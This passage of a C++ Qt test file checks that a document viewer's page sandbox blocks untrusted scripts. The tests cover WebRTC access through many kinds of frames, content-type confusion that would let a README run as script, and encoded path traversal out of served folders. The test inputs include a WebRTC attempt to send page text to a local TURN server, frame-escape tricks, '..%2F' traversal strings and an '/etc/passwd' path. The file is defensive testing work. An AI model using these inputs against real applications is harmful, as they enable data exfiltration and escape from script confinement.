    QByteArray datagrams;
    QObject::connect(&turn, &QUdpSocket::readyRead, [&] {
        while (turn.hasPendingDatagrams()) {
            QByteArray d(int(turn.pendingDatagramSize()), '\0');
            turn.readDatagram(d.data(), d.size());
            datagrams += d;
        }
    });
    ASSERT_TRUE(loadAndWait(view, "<body><p>THE-PAGE-TEXT</p><iframe id=doc srcdoc='<p>inside</p>'></iframe></body>",
                            QUrl::fromLocalFile(f.docs + "/doc.md")));
    ASSERT_TRUE(waitUntil([&] { return inMainWorld(view, "document.getElementById('doc').contentDocument.readyState").toString() == "complete"; }, 10s));
    // Each way to a window of a frame the page's script makes, taken at the first moment it can.
    const QStringList frames = {
        "window",
        "(function(){try{delete window.RTCPeerConnection;}catch(e){}return window;})()",
        "document.getElementById('doc').contentWindow",
        "(function(){var i=document.createElement('iframe');document.body.appendChild(i);return i.contentWindow;})()",
        "(function(){var i=document.createElement('iframe');i.srcdoc='x';document.body.appendChild(i);return i.contentWindow;})()",
        "(function(){var d=document.createElement('div');d.innerHTML='<iframe></iframe>';document.body.append(d);"
        "return window[window.length-1];})()",
        "(function(){document.body.insertAdjacentHTML('beforeend','<iframe></iframe>');return window[window.length-1];})()",
        "(function(){var r=document.createRange();r.selectNodeContents(document.body);"
        "r.insertNode(r.createContextualFragment('<iframe></iframe>'));return window[window.length-1];})()",
        "(function(){var w=null,i=document.createElement('iframe');i.addEventListener('load',function(){"
        "if(!w)w=window[window.length-1];});document.body.appendChild(i);return w||window;})()",
        "(function(){var w=null;document.addEventListener('DOMNodeInserted',function(){if(!w)w=window[window.length-1];});"
        "document.body.appendChild(document.createElement('iframe'));return w||window;})()",
        "(function(){var w=null;customElements.define('x-grab'+Math.floor(Math.random()*1e9),class extends HTMLElement{"
        "connectedCallback(){if(!w)w=window[window.length-1];}});var n=document.createElement('div');"
        "n.innerHTML='<iframe></iframe>';var g=document.createElement(customElements.get?'div':'div');"
        "document.body.append(n.firstChild);return w||window[window.length-1];})()",
        "(function(){var i=document.createElement('iframe');document.body.appendChild(i);var w=i.contentWindow;"
        "var j=w.document.createElement('iframe');w.document.body.appendChild(j);return w[0];})()",
        "(function(){var w=window.open('about:blank');return w||window;})()",
        // Frames in shadow roots, which the window's list of frames never names.
        "(function(){var h=document.createElement('div');document.body.appendChild(h);var r=h.attachShadow({mode:'closed'});"
        "var i=document.createElement('iframe');r.appendChild(i);return i.contentWindow;})()",
        "(function(){var h=document.createElement('div');document.body.appendChild(h);var r=h.attachShadow({mode:'open'});"
        "r.innerHTML='<iframe></iframe>';return r.querySelector('iframe').contentDocument.defaultView;})()",
        "(function(){var h=document.createElement('div');document.body.appendChild(h);var r=h.attachShadow({mode:'closed'});"
        "var i=document.createElement('iframe');r.appendChild(i);var d=i.contentDocument;var k=d.createElement('div');"
        "d.body.appendChild(k);var s=k.attachShadow({mode:'closed'});var j=d.createElement('iframe');s.appendChild(j);"
        "return j.contentWindow;})()",
        "(function(){var h=document.createElement('div');document.body.appendChild(h);var r=h.attachShadow({mode:'closed'});"
        "var i=document.createElement('iframe');i.name='hidden-frame';r.appendChild(i);"
        "return window.open('', 'hidden-frame')||window;})()",
    };
    for (const QString& frame : frames) {
        const QString names = inMainWorld(view, QStringLiteral(
            "(function(){var w=%1;return ['RTCPeerConnection','webkitRTCPeerConnection','RTCDataChannel','RTCIceCandidate',"
            "'RTCSessionDescription','RTCRtpSender','RTCRtpTransceiver'].filter(function(n){return typeof w[n]!=='undefined';})"
            ".concat(Object.getOwnPropertyNames(w).filter(function(n){return /RTC/.test(n)&&typeof w[n]!=='undefined';})).join(',');})()")
                                                       .arg(frame)).toString();
        EXPECT_TRUE(names.isEmpty()) << frame.toStdString() << ": " << names.toStdString();
    }
    inMainWorld(view, QStringLiteral(
        "(function(){var text=document.body.innerText;"
        "[window, (function(){var i=document.createElement('iframe');document.body.appendChild(i);return i.contentWindow;})()]"
        ".forEach(function(w){['RTCPeerConnection','webkitRTCPeerConnection'].forEach(function(n){try{"
        "var pc=new w[n]({iceServers:[{urls:'turn:127.0.0.1:%1?transport=udp',username:text,credential:'x'},"
        "{urls:'turn:127.0.0.1:%2?transport=tcp',username:text,credential:'x'},"
        "{urls:'stun:127.0.0.1:%1'}]});pc.createDataChannel('x');"
        "pc.createOffer().then(function(o){return pc.setLocalDescription(o);});}catch(e){}});});return 1;})()")
                          .arg(turn.localPort())
                          .arg(tcp.port()));
    testsupport::spin(1500ms);
    EXPECT_TRUE(datagrams.isEmpty()) << datagrams.toHex().toStdString();
    EXPECT_EQ(tcp.connectionCount(), 0) << tcp.received().toHex().toStdString();
    EXPECT_FALSE(datagrams.contains("THE-PAGE-TEXT"));
}

// Every answer of the page scheme carries its real type, and a file runs as a script only when
// it is a JavaScript file: a README that is also JavaScript is no script, however the page
// names it, while scripts, styles and pictures still load.
TEST_F(PageConfinement, TheSchemeServesFilesByTheirRealTypeAndOnlyJavaScriptFilesAsScripts) {
    Folders f;
    writeFile(f.docs + "/README.md", "document.documentElement.setAttribute('data-readme', 'ran');\n");
    writeFile(f.docs + "/ok.js", "document.documentElement.setAttribute('data-js', 'ran');\n");
    writeFile(f.docs + "/style.css", "p { color: rgb(4, 5, 6); }");
    writeFile(f.docs + "/pic.png", pngBytes(7, 3));
    ASSERT_TRUE(loadAndWait(view, "<html><head><link rel=stylesheet href='style.css'></head><body><p id=t>x</p>"
                                  "<img id=i src='pic.png'><script data-x='>' src='README.md'></script>"
                                  "<script src='ok.js'></script></body></html>",
                            QUrl::fromLocalFile(f.docs + "/doc.md")));
    EXPECT_TRUE(waitUntil([&] { return inMainWorld(view, "document.documentElement.getAttribute('data-js')").toString() == "ran"; }, 10s));
    EXPECT_TRUE(inMainWorld(view, "document.documentElement.getAttribute('data-readme')").isNull() ||
                inMainWorld(view, "document.documentElement.getAttribute('data-readme')").toString().isEmpty());
    EXPECT_EQ(inMainWorld(view, "getComputedStyle(document.getElementById('t')).color").toString(), "rgb(4, 5, 6)");
    EXPECT_TRUE(waitUntil([&] { return inMainWorld(view, "document.getElementById('i').naturalWidth").toInt() == 7; }, 10s));
    const auto headers = [&](const QString& name) {
        return inMainWorld(view, "(function(){try{var x=new XMLHttpRequest();x.open('GET'," +
                                     QString::fromUtf8(QJsonDocument(QJsonArray{name}).toJson(QJsonDocument::Compact)).mid(1).chopped(1) +
                                     ",false);x.send();return String(x.getResponseHeader('content-type'));}"
                                     "catch(e){return 'failed';}})()").toString();
    };
    EXPECT_EQ(headers("README.md"), "text/markdown");
    EXPECT_EQ(headers("ok.js"), "application/javascript");
    EXPECT_TRUE(headers(view.url().toString()).startsWith("text/html")) << headers(view.url().toString()).toStdString();
    // Also when the page loads it as a module, or a worker, or by its file address.
    inMainWorld(view, "var s=document.createElement('script');s.type='module';s.src='README.md';document.body.appendChild(s);"
                      "var t=document.createElement('script');t.src=" +
                          QString::fromUtf8(QJsonDocument(QJsonArray{QUrl::fromLocalFile(f.docs + "/README.md").toString()})
                                                .toJson(QJsonDocument::Compact)).mid(1).chopped(1) +
                          ";document.body.appendChild(t);try{new Worker('README.md');}catch(e){} 1");
    testsupport::spin(800ms);
    EXPECT_TRUE(inMainWorld(view, "document.documentElement.getAttribute('data-readme')").isNull() ||
                inMainWorld(view, "document.documentElement.getAttribute('data-readme')").toString().isEmpty());
}

// A folder's address followed by steps up that the engine leaves encoded ("..%2F") names no
// file outside that folder: a document whose scripts were not allowed cannot pass its own
// script off as one of the application's resources, nor one whose scripts were allowed run
// the scripts of another of the page's folders as its folder's own.
TEST_F(PageConfinement, AServedFoldersNameLeadsNowhereOutsideIt) {
    Folders f;
    writeFile(f.docs + "/own.js", "document.documentElement.setAttribute('data-own', 'ran');\n");
    view.setUntrustedPages(true);
    QString up;
    for (int i = 0; i < 40; ++i) up += "..%2F";
    const QString escaped = QString::fromLatin1(QUrl::toPercentEncoding(f.docs.mid(1) + "/own.js", "/")).replace("/", "%2F");
    const QString html = QStringLiteral("<html><head></head><body><p>x</p>"
                                        "<script src=\"/~vantry/resources/%1%2\"></script></body></html>")
                             .arg(up, escaped);
    EXPECT_TRUE(view.hasOwnScripts(html));
    ASSERT_TRUE(loadAndWait(view, html, QUrl::fromLocalFile(f.docs + "/doc.md")));
    testsupport::spin(800ms);
    EXPECT_TRUE(inMainWorld(view, "document.documentElement.getAttribute('data-own')").isNull() ||
                inMainWorld(view, "document.documentElement.getAttribute('data-own')").toString().isEmpty());
    // Nor, once the folder's scripts are allowed, a script of an included file's folder by the
    // document's folder and a step up.
    const QString included = scratchDir("included-scripts");
    writeFile(included + "/theirs.js", "document.documentElement.setAttribute('data-theirs', 'ran');\n");
    view.setPageFolders({included});
    view.setDocumentScriptsPolicy([&](const QString& folder) { return folder == f.docs; });
    const QString sideways = QString::fromLatin1(QUrl::toPercentEncoding(f.docs, "/")) + "/" + up +
                             QString::fromLatin1(QUrl::toPercentEncoding(included.mid(1) + "/theirs.js", "/")).replace("/", "%2F");
    ASSERT_TRUE(loadAndWait(view, "<html><head></head><body><p>x</p><script src=\"" + sideways + "\"></script>"
                                  "<script src=\"own.js\"></script></body></html>",
                            QUrl::fromLocalFile(f.docs + "/doc.md")));
    EXPECT_TRUE(waitUntil([&] { return inMainWorld(view, "document.documentElement.getAttribute('data-own')").toString() == "ran"; }, 10s));
    EXPECT_TRUE(inMainWorld(view, "document.documentElement.getAttribute('data-theirs')").isNull() ||
                inMainWorld(view, "document.documentElement.getAttribute('data-theirs')").toString().isEmpty());
    EXPECT_EQ(platform::realPathOfServed("/~vantry/resources/../../etc/passwd"), QString());
    EXPECT_EQ(QDir::cleanPath(platform::realPathOfServed("/~vantry/resources/a/../b.css")),
              QDir::cleanPath(platform::ResourceLocator::resourcesFolder() + "/b.css"));
}
